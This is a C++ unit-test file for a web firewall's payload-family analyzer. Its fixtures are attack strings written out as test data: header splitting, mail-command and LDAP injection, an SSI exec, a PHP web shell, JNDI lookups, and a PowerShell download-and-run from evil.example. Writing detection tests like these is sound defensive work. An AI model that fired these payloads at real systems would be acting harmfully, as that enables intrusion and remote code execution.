// The family analyzer: each family told by the structure that carries it, in the forms a value
// carries it (escaped once more, a line break hidden in a wider character), and the honest texts
// that share its words or characters left alone.
#include <gtest/gtest.h>

#include "analyzers/family/family_analyzer.h"
#include "analyzers/scheme/patterns.h"

namespace quarn::analyzers {
namespace {

std::string signalOf(std::string_view text, FamilyText kind = FamilyText::value) {
  auto r = AnalyzeFamilySemantic(text, "GET", "/", "payload", nullptr, kind);
  return r.Soft ? r.TopSignal : std::string();
}

TEST(FamilyAnalyzer, PatternsCompile) { EXPECT_TRUE(CheckStartupPatterns().has_value()); }

TEST(FamilyAnalyzer, EachFamilyByItsStructure) {
  struct {
    const char* text;
    const char* signal;
  } cases[] = {
      // a one-token value, a line break, then a header of the response
      {"en\r\nSet-Cookie: sid=attacker", "header_splitting"},
      {"/home\nLocation: http://evil.example/", "header_splitting"},
      {"index.html\rRefresh: 0;url=//evil.example", "header_splitting"},
      {"x\r\nContent-Length: 0\r\n\r\nHTTP/1.1 200 OK", "header_splitting"},
      {"en%0d%0aX-Injected:%20yes", "header_splitting"},                   // escaped once more
      {"/home\xe5\x98\x8a\xe5\x98\x8dSet-Cookie: a=b", "header_splitting"},  // U+560A, U+560D
      // SMTP and IMAP commands after the break
      {"victim@example.com\r\nRCPT TO: <boss@example.com>", "mail_command"},
      {"a@example.com\nBcc: victim@example.org", "mail_command"},
      {"x@example.com>\r\nDATA\r\n.\r\nQUIT", "mail_command"},
      {"INBOX\r\nA1 LOGOUT", "mail_command"},
      // LDAP filter clauses
      {"*)(uid=*))(|(uid=*", "ldap_filter"},
      {"admin)(&)", "ldap_filter"},
      {"(|(cn=a*)(sn=b*))", "ldap_filter"},
      {"*))%00(objectClass=*", "ldap_filter"},  // the NUL escaped once more
      {")(userPassword=*)", "ldap_filter"},
      // server-side includes
      {"<!--#exec cmd=\"id\" -->", "ssi_directive"},
      {"<!--#printenv -->", "ssi_directive"},
      // session cookies written from a value, a platform's session cookie as a parameter
      {"document.cookie=\"PHPSESSID=f00d\"", "session_fixation"},
      {"<meta http-equiv=\"Set-Cookie\" content=\"JSESSIONID=x\">", "session_fixation"},
      {"/login?PHPSESSID=attacker1234567", "session_fixation"},
      // server-side JavaScript reaching the process
      {"require('child_process').exec('id')", "server_js"},
      {"this.constructor.constructor('return process')()", "server_js"},
      {"a[constructor][prototype][polluted]=1", "server_js"},
      {"{\"__proto__\":{\"isAdmin\":true}}", "server_js"},
      {"setTimeout('process.exit()',1)", "server_js"},
      // PHP payload shapes
      {"<?php system($_GET['c']); ?>", "php_payload"},
      {"O:8:\"stdClass\":1:{s:1:\"a\";s:1:\"b\";}", "php_payload"},
      {"allow_url_include=1", "php_payload"},
      {"phpinfo();", "php_payload"},
      // Java payload shapes
      {"${jndi:ldap://evil.example/a}", "java_payload"},
      {"class.module.classLoader.resources.context.parent.pipeline.first.pattern=x", "java_payload"},
      {"rO0ABXNyABFqYXZhLnV0aWwuSGFzaE1hcA==", "java_payload"},
      // cmd.exe
      {"& %COMSPEC% /c whoami", "windows_shell"},
      {"| dir c:\\", "windows_shell"},
      {"&& net localgroup administrators", "windows_shell"},
      {"| w^h^o^a^m^i", "windows_shell"},
      {"& for /f %i in ('whoami') do echo %i", "windows_shell"},
      // PowerShell
      {"IEX (New-Object Net.WebClient).DownloadString('http://evil.example/a.ps1')", "powershell"},
      {"| Get-ChildItem C:\\", "powershell"},
      {"; [System.Convert]::FromBase64String('aWQ=')", "powershell"},
      // honest look-alikes: prose before the break, headers named in prose, code and queries
      {"Dear team,\nTo: all staff\nPlease select a room.", ""},
      {"Notes\nLocation: St. Louis, near the river", ""},
      {"Big\ndata\nlake", ""},
      {"Steps\n2 search results were found", ""},
      {"if (!(fd=open(path))) return -1;", ""},
      {"Please call me back (after 5 pm) at +44 20 7946 0000.", ""},
      {"The filter (cn=Ada Lovelace) finds her entry.", ""},
      {"https://shop.example/done?session_id={CHECKOUT_SESSION_ID}", ""},
      {"/account;jsessionid=0A1B2C3D", ""},
      {"const fs = require('fs'); module.exports = { read: (p) => fs.readFileSync(p) };", ""},
      {"process.env.PORT || 3000", ""},
      {"PHP's $_GET superglobal holds the query parameters.", ""},
      {"{{ $t('checkout.title') }}", ""},
      {"java.util.List<String> names = new ArrayList<>();", ""},
      {"<java version=\"17\" class=\"java.beans.XMLDecoder\"><object class=\"java.util.ArrayList\">", ""},
      {"list(APPEND ${example}_SRCS ${${example}_PROTO_SRCS})", ""},  // CMake, not a lookup
      {"cp ${environment}.conf /srv", ""},
      {"net user guide", ""},
      {"Use Get-ChildItem to list the files in a folder.", ""},
      {"2^3^4^5 = 2^60", ""},
      {"50% off everything, 20% off shoes", ""},
      {"Set the PATH in your profile, then restart the shell.", ""},
  };
  for (const auto& c : cases) EXPECT_EQ(signalOf(c.text), c.signal) << c.text;
}

TEST(FamilyAnalyzer, ScannersOnlyInTheUserAgent) {
  EXPECT_EQ(signalOf("sqlmap/1.7.2#stable (https://sqlmap.org)", FamilyText::userAgent), "scanner_agent");
  EXPECT_EQ(signalOf("Mozilla/5.00 (Nikto/2.1.6) (Evasions:None)", FamilyText::userAgent), "scanner_agent");
  EXPECT_EQ(signalOf("Mozilla/5.0 (compatible; Nmap Scripting Engine; https://nmap.org/book/nse.html)",
                     FamilyText::userAgent),
            "scanner_agent");
  EXPECT_EQ(signalOf("Mozilla/5.0 (X11; Linux x86_64; rv:121.0) Gecko/20100101 Firefox/121.0", FamilyText::userAgent),
            "");
  EXPECT_EQ(signalOf("Opera/9.80 (MTK; Opera Mini/5.1; U; id) Presto/2.8.119", FamilyText::userAgent), "");
  // a value that names a scanner is no User-Agent
  EXPECT_EQ(signalOf("how to run sqlmap against my own site"), "");
}

// The scheme: the default policy finds at its soft threshold, a policy that asks more finds
// nothing, and the gate lets through every text the analysis could find something in.
TEST(FamilyAnalyzer, SchemeAndGate) {
  auto r = AnalyzeFamilySemantic("<!--#exec cmd=\"id\" -->", "POST", "/x", "", nullptr);
  EXPECT_TRUE(r.Soft);
  EXPECT_EQ(r.Evidence.size(), 1u);
  EXPECT_EQ(r.Evidence[0].Location, "payload");
  EXPECT_DOUBLE_EQ(r.BlockThreshold, kFamilyDefaultBlock);

  FamilySemanticPolicy strict;
  strict.BlockThreshold = 5;
  strict.SoftThreshold = 5;
  EXPECT_FALSE(AnalyzeFamilySemantic("<!--#exec cmd=\"id\" -->", "POST", "/x", "", &strict).Soft);

  EXPECT_FALSE(mayHoldFamilyPayload("Ada Lovelace"));
  EXPECT_FALSE(mayHoldFamilyPayload("/products?id=12&sort=price"));
  for (const char* t : {"en%0d%0aSet-Cookie:%20a=b", "| dir c:\\", "<!--#echo var=\"x\" -->"})
    EXPECT_TRUE(mayHoldFamilyPayload(t)) << t;

  std::string big(kFamilyMaxPayload + 1, 'a');
  big.replace(0, 10, "<!--#exec ");
  EXPECT_EQ(AnalyzeFamilySemantic(big, "", "", "", nullptr).TopSignal, "");
}

TEST(FamilyAnalyzer, SignalsReportAsTheirFamilies) {
  struct {
    const char* signal;
    const char* reason;
    int64_t family;
    const char* detail;
  } cases[] = {
      {"header_splitting", "SEMANTIC_PROTOCOL", 921, "header_splitting"},
      {"mail_command", "SEMANTIC_PROTOCOL", 921, "mail_command"},
      {"ldap_filter", "SEMANTIC_LDAP", 921, "ldap_filter"},
      {"ssi_directive", "SEMANTIC_SSI", 932, "ssi_directive"},
      {"session_fixation", "SEMANTIC_SESSION", 943, "session_fixation"},
      {"server_js", "SEMANTIC_NODE", 934, "server_js"},
      {"php_payload", "SEMANTIC_PHP", 933, "php_payload"},
      {"java_payload", "SEMANTIC_JAVA", 944, "java_payload"},
      {"windows_shell", "SEMANTIC_CMD", 932, "cmd_windows_shell"},
      {"powershell", "SEMANTIC_CMD", 932, "cmd_powershell"},
      {"scanner_agent", "SEMANTIC_SCANNER", 913, "scanner_agent"},
  };
  for (const auto& c : cases) {
    auto v = familySignalVerdict(c.signal);
    EXPECT_EQ(v.reason, c.reason) << c.signal;
    EXPECT_EQ(v.family, c.family) << c.signal;
    EXPECT_EQ(v.detail, c.detail) << c.signal;
  }
  EXPECT_EQ(familySignalVerdict("nothing").reason, "");
}

}  // namespace
}  // namespace quarn::analyzers
